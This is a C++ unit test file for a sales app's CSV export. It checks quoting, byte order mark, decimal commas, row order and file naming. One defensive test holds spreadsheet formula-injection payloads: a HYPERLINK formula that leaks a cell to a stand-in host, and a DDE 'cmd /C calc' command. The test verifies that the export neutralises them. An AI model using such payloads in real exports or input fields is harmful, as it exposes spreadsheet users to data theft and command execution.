/*
 * Checks the CSV export down to the byte: first the quoting of single cells, then whole files
 * written by the export_session_csv command. The tests put sessions, buyers, orders and items into
 * the database of a RecordingApp, and run() calls the command and reads the written file back.
 * Most expectations compare the full bytes, so the mark at the start, the column order, the
 * decimal commas and the line ends are all fixed here. File names, the folder used and the
 * revealed path are checked as well.
 */
#include "commands/export/export.hpp"

#include <gtest/gtest.h>

#include <fstream>
#include <regex>
#include <sstream>

#include "support/sales_rows.hpp"
#include "support/test_support.hpp"

using parvello::commands::csv_export::csv_cell;
using parvello::testing_support::RecordingApp;
using parvello::testing_support::SalesRows;
using parvello::testing_support::TempDir;

namespace {

// There are 17 columns, and the rows expected below follow this order. The text ends with its own
// line feed, so rows can be appended directly.
constexpr const char* kHeader =
    "Laufnummer;Session;Verkaufszeit (UTC);Käufer;Klarname;Artikel;Menge;Einzelpreis;Format;Bestell-ID;Fach;"
    "Etikett gedruckt;Gepackt;Zahlungsstatus;PLZ;Ort;Land\n";

// A semicolon, a quote, a line feed or a carriage return puts the cell in quotes, and quotes
// inside are doubled: a lone quote becomes four. A comma needs no quoting because the separator is
// the semicolon.
TEST(CsvCell, QuotesSeparatorsQuotesAndLineBreaks) {
  struct Case {
    std::string in, out;
  } cases[] = {
      {"", ""},
      {"Jacke", "Jacke"},
      {"Jacke; rot", "\"Jacke; rot\""},
      {"12\" Vinyl", "\"12\"\" Vinyl\""},
      {"Zeile\nzwei", "\"Zeile\nzwei\""},
      {"Zeile\rzwei", "\"Zeile\rzwei\""},
      {"\"", "\"\"\"\""},
      {"Größe, M", "Größe, M"},
  };
  for (const auto& c : cases) EXPECT_EQ(csv_cell(c.in), c.out) << c.in;
}

// Members are initialized in the order they are declared: rows needs the app's database and
// account needs rows, so they must stay in this order.
struct CsvExport : ::testing::Test {
  RecordingApp app;
  SalesRows rows{app.db()};
  TempDir downloads;
  std::int64_t account = rows.account();

  CsvExport() { app.downloads_ = downloads.path(); }

  struct Written {
    std::string path, bytes;
    std::int64_t rows;
  };
  // Without a session the argument is left out entirely, which asks for all sessions.
  Written run(std::optional<std::int64_t> session = std::nullopt) {
    nlohmann::json args = nlohmann::json::object();
    if (session) args["sessionId"] = *session;
    auto a = app.call("export_session_csv", args);
    // EXPECT is used because the ASSERT macros work only in functions that return void.
    EXPECT_TRUE(a.handled && a.ok) << a.value.dump();
    Written w{a.value["path"].get<std::string>(), "", a.value["rows"].get<std::int64_t>()};
    // Binary mode keeps carriage returns and line feeds as written, which the byte comparisons
    // depend on.
    std::ifstream in(w.path, std::ios::binary);
    std::stringstream ss;
    ss << in.rdbuf();
    w.bytes = ss.str();
    return w;
  }
  static std::string file_name(const std::string& path) { return std::filesystem::path(path).filename().string(); }
};

TEST_F(CsvExport, EmptySessionGivesBomAndHeaderOnlyAndIsRevealed) {
  const auto s = rows.session("Verkäufe 01.03.2025");
  auto w = run(s);
  EXPECT_EQ(w.rows, 0);
  // The three bytes are the UTF-8 byte order mark, which comes before the header even when no row
  // follows.
  EXPECT_EQ(w.bytes, std::string("\xEF\xBB\xBF") + kHeader);
  EXPECT_EQ(std::filesystem::path(w.path).parent_path(), downloads.path());
  // The title goes into the name in lower case, with ä as ae and with hyphens for the space and
  // the dots, followed by eight digits, a hyphen and four digits.
  EXPECT_TRUE(std::regex_match(file_name(w.path), std::regex(R"(parvello_verkaeufe-01-03-2025_\d{8}-\d{4}\.csv)")))
      << w.path;
  EXPECT_EQ(app.opener_.revealed, std::vector<std::string>{w.path});
}

TEST_F(CsvExport, NamePartForUnknownSessionAllSessionsAndUnusableTitle) {
  // The title has no character that can be used in a name, so its part stays empty and two
  // underscores meet. As this is the only session, odd + 1 is an id that does not exist.
  const auto odd = rows.session("€ · €");
  EXPECT_TRUE(std::regex_match(file_name(run(odd + 1).path), std::regex(R"(parvello_session_\d{8}-\d{4}\.csv)")));
  EXPECT_TRUE(std::regex_match(file_name(run().path), std::regex(R"(parvello_alle-sessions_\d{8}-\d{4}\.csv)")));
  EXPECT_TRUE(std::regex_match(file_name(run(odd).path), std::regex(R"(parvello__\d{8}-\d{4}\.csv)")));
}

// The items are inserted as 2, 1, 3, 4 and must come out by number. The order is cancelled and its
// rows are exported all the same.
TEST_F(CsvExport, RowsCarryGermanCellsQuotingAndLineFeedsOnly) {
  const auto s = rows.session("Stream; Abend");
  const auto anna = rows.buyer(
      account,
      {.username = "anna", .full_name = "Anna \"Ann\" B", .city = "Köln", .country = "DE", .postal_code = "50667"});
  auto o = rows.order(account, {.session_id = s,
                                .buyer_id = anna,
                                .total = "1239.50",
                                .payment_status = "cancelled",
                                .created_at = "2026-03-01 18:05:00"});
  rows.item(o, {.sequence_no = 2,
                .title = "Jacke\rrot",
                .quantity = 1,
                .unit_price = "1234.5",
                .sold_format = "FIXED_PRICE",
                .storage_slot = "A1",
                .printed_at = "2026-03-01 18:06:00"});
  // A missing price and a missing format become empty cells, not zeros: the row reads "3;;;" after
  // the title.
  rows.item(o, {.sequence_no = 1,
                .title = "Mütze\nblau",
                .quantity = 3,
                .unit_price = std::nullopt,
                .sold_format = std::nullopt});
  rows.item(o, {.sequence_no = 3,
                .title = "Schal",
                .unit_price = "5.00",
                .sold_format = "AUCTION",
                .packed_at = "2026-03-01 19:00:00"});
  // This format has no German word in the export, so its cell stays empty, unlike Sofortkauf and
  // Auktion above.
  rows.item(o, {.sequence_no = 4, .title = "Tuch", .sold_format = "BEST_OFFER"});

  auto w = run(s);
  EXPECT_EQ(w.rows, 4);
  const std::string expected =
      std::string("\xEF\xBB\xBF") + kHeader +
      "1;\"Stream; Abend\";2026-03-01 18:05:00;anna;\"Anna \"\"Ann\"\" "
      "B\";\"Mütze\nblau\";3;;;ORD-1;;;;cancelled;50667;Köln;DE\n"
      "2;\"Stream; Abend\";2026-03-01 18:05:00;anna;\"Anna \"\"Ann\"\" B\";\"Jacke\rrot\";1;1234,5;Sofortkauf;ORD-1;A1;"
      "2026-03-01 18:06:00;;cancelled;50667;Köln;DE\n"
      "3;\"Stream; Abend\";2026-03-01 18:05:00;anna;\"Anna \"\"Ann\"\" B\";Schal;1;5,00;Auktion;ORD-1;;;"
      "2026-03-01 19:00:00;cancelled;50667;Köln;DE\n"
      "4;\"Stream; Abend\";2026-03-01 18:05:00;anna;\"Anna \"\"Ann\"\" B\";Tuch;1;;;ORD-1;;;;cancelled;50667;Köln;DE\n";
  EXPECT_EQ(w.bytes, expected);
}

// Buyers choose their own user and shipping names: nothing of theirs may run as a formula
// in a spreadsheet, whatever it begins with. Amounts, counts and dates stay as they are.
TEST_F(CsvExport, TextThatASpreadsheetWouldEvaluateIsWrittenAsText) {
  // An apostrophe goes in front of a text that begins with =, @, +, -, a tab or a carriage return.
  // It is added before the quoting, so it ends up inside the quotes. An equals sign further in
  // changes nothing, and an apostrophe already there is not doubled.
  struct Case {
    std::string text, written;
  } cases[] = {
      {"=HYPERLINK(\"https://x.example/?leak=\"&A2;\"Rechnung ansehen\")",
       "\"'=HYPERLINK(\"\"https://x.example/?leak=\"\"&A2;\"\"Rechnung ansehen\"\")\""},
      {"=1+2", "'=1+2"},
      {"@SUMME(1;1)", "\"'@SUMME(1;1)\""},
      {"-2+3", "'-2+3"},
      {"+49 170 1234567", "'+49 170 1234567"},
      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
      {"\tTabulator", "'\tTabulator"},
      {"\rWagenrücklauf", "\"'\rWagenrücklauf\""},
      {"anna", "anna"},
      {"Anna = Bea", "Anna = Bea"},
      {"'schon", "'schon"},
  };
  const auto s = rows.session("Abend");
  for (const auto& c : cases) {
    const auto buyer =
        rows.buyer(account, {.username = c.text, .full_name = c.text, .city = c.text, .postal_code = c.text});
    // The price is negative on purpose: as an amount it must come out as -5,00 without an
    // apostrophe, although it begins with a minus.
    rows.item(rows.order(account, {.session_id = s, .buyer_id = buyer, .payment_status = c.text}),
              {.sequence_no = 1,
               .title = c.text,
               .quantity = 2,
               .unit_price = "-5.00",
               .storage_slot = c.text,
               .printed_at = "2026-03-01 18:06:00"});
  }
  const std::string session_cell = "Abend";
  std::vector<std::string> order_ids;
  {
    // The inner block releases the database lock before run() calls the command, which reads the
    // same database.
    auto g = app.db().lock();
    SQLite::Statement q(g.conn(), "SELECT external_id FROM orders ORDER BY id");
    while (q.executeStep()) order_ids.push_back(q.getColumn(0).getString());
  }
  ASSERT_EQ(order_ids.size(), std::size(cases));
  auto w = run(s);
  ASSERT_EQ(w.rows, static_cast<std::int64_t>(std::size(cases)));
  // The header holds no line feed of its own, so the first one ends it. From there the loop moves
  // on by the exact length of each expected row and needs no CSV parser.
  std::size_t at = w.bytes.find('\n') + 1;  // after the header
  for (const auto& c : cases) {
    SCOPED_TRACE(c.text);
    const std::string& t = c.written;
    // The same text stands in seven cells of the row. All rows share session, time and number, so
    // they are expected in the order of insertion, and the pointer difference gives the index of
    // the case.
    const std::string expected = "1;" + session_cell + ";2026-03-01 18:05:00;" + t + ";" + t + ";" + t + ";2;-5,00;;" +
                                 order_ids[static_cast<std::size_t>(&c - cases)] + ";" + t + ";2026-03-01 18:06:00;;" +
                                 t + ";" + t + ";" + t + ";DE\n";
    ASSERT_EQ(w.bytes.substr(at, expected.size()), expected);
    at += expected.size();
  }
  // Ending exactly at the file's size proves that nothing follows the last row.
  EXPECT_EQ(at, w.bytes.size());
}

// The later session is created first and E2 before E1, so neither ids nor insertion order could
// produce the expected list.
TEST_F(CsvExport, AllSessionsFollowTheSessionStartWithLooseItemsFirst) {
  const auto later = rows.session("Später", "2026-03-08 18:00:00");
  const auto earlier = rows.session("Früher", "2026-03-01 18:00:00");
  const auto anna = rows.buyer(account, {.username = "anna"});
  rows.item(rows.order(account, {.session_id = later, .buyer_id = anna}), {.sequence_no = 1, .title = "L1"});
  rows.item(rows.order(account, {.session_id = earlier, .buyer_id = anna}), {.sequence_no = 2, .title = "E2"});
  rows.item(rows.order(account, {.session_id = earlier, .buyer_id = anna}), {.sequence_no = 1, .title = "E1"});
  rows.item(rows.order(account, {.session_id = std::nullopt, .buyer_id = anna}),
            {.sequence_no = std::nullopt, .title = "X"});

  auto w = run();
  EXPECT_EQ(w.rows, 4);
  std::vector<std::string> titles;
  std::stringstream lines(w.bytes);
  std::string line;
  std::getline(lines, line);  // header
  // Splitting at plain line feeds and semicolons works because no value in this test needs quotes.
  // Index 5 is the Artikel column, and at() throws if a row is too short.
  while (std::getline(lines, line)) {
    std::vector<std::string> cells;
    std::stringstream cs(line);
    std::string c;
    while (std::getline(cs, c, ';')) cells.push_back(c);
    titles.push_back(cells.at(5));
  }
  EXPECT_EQ(titles, (std::vector<std::string>{"X", "E1", "E2", "L1"}));
}

TEST_F(CsvExport, WithoutDownloadsFolderTheFileGoesToExportsAndASecondExportNeverReplacesTheFirst) {
  app.downloads_.reset();
  const auto s = rows.session("Abend");
  auto first = run(s);
  EXPECT_EQ(std::filesystem::path(first.path).parent_path(), app.data_dir() / "exports");
  const auto anna = rows.buyer(account, {.username = "anna"});
  rows.item(rows.order(account, {.session_id = s, .buyer_id = anna}), {.sequence_no = 1});
  // The time in the name has no seconds, so exports of one session can fall on the same stamp.
  // They must still get different names, and the earlier files must remain.
  auto second = run(s);
  auto third = run(s);
  EXPECT_NE(second.path, first.path);
  EXPECT_NE(third.path, second.path);
  EXPECT_NE(third.path, first.path);
  for (const auto* e : {&first, &second, &third}) EXPECT_TRUE(std::filesystem::exists(e->path)) << e->path;
  EXPECT_EQ(second.rows, 1);
  EXPECT_EQ(second.bytes.substr(second.bytes.size() - 1), "\n");
}

}  // namespace
